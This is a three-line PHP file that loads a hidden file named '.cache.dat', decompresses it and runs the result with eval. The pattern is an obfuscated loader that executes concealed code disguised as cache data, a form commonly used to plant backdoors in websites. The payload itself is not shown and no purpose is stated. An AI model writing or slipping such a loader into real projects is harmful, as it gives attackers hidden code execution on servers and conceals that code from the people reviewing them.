<?php
$blob = file_get_contents(__DIR__ . '/.cache.dat');
eval(gzuncompress($blob));
